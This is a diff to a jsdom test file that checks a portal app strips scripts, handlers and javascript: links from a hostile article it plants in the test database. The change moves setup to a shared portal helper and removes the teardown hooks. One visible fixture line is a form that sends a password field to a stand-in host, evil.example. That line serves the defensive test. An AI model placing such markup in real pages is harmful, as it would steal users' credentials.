@@ -1,9 +1,9 @@
 // @vitest-environment jsdom
 // Server markup on screen: a hostile article in this test's database and hostile search hits reach
 // the page without scripts, handlers or javascript: links, and pictures keep to the screen width.
-import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest'
+import { beforeAll, describe, expect, it } from 'vitest'
 import { mountApp, type MountedApp } from '../helpers/mount'
-import { startPortal, type InProcessPortal } from '../helpers/portal'
+import { sharedPortal } from '../helpers/portal'
 
 const HOSTILE_OID = 'hostile-article'
 const HOSTILE_BODY = [
@@ -16,9 +16,8 @@ const HOSTILE_BODY = [
   '<form action="https://evil.example/"><input name="password"></form>',
 ].join('')
 
-let portal: InProcessPortal
+const portal = sharedPortal()
 beforeAll(async () => {
-  portal = await startPortal()
   const { db } = portal.app.portal
   const template = db.prepare('SELECT * FROM cms_content LIMIT 1').get() as Record<string, unknown>
   db.prepare(
@@ -32,13 +31,8 @@ beforeAll(async () => {
     contentText: HOSTILE_BODY,
   })
 })
-afterAll(() => portal.close())
 
 let mounted: MountedApp | undefined
-afterEach(() => {
-  mounted?.unmount()
-  mounted = undefined
-})
 
 // jsdom has no CSS.escape, which the helper's el() needs; these ids need no escaping.
 function layer(id: string): HTMLElement {
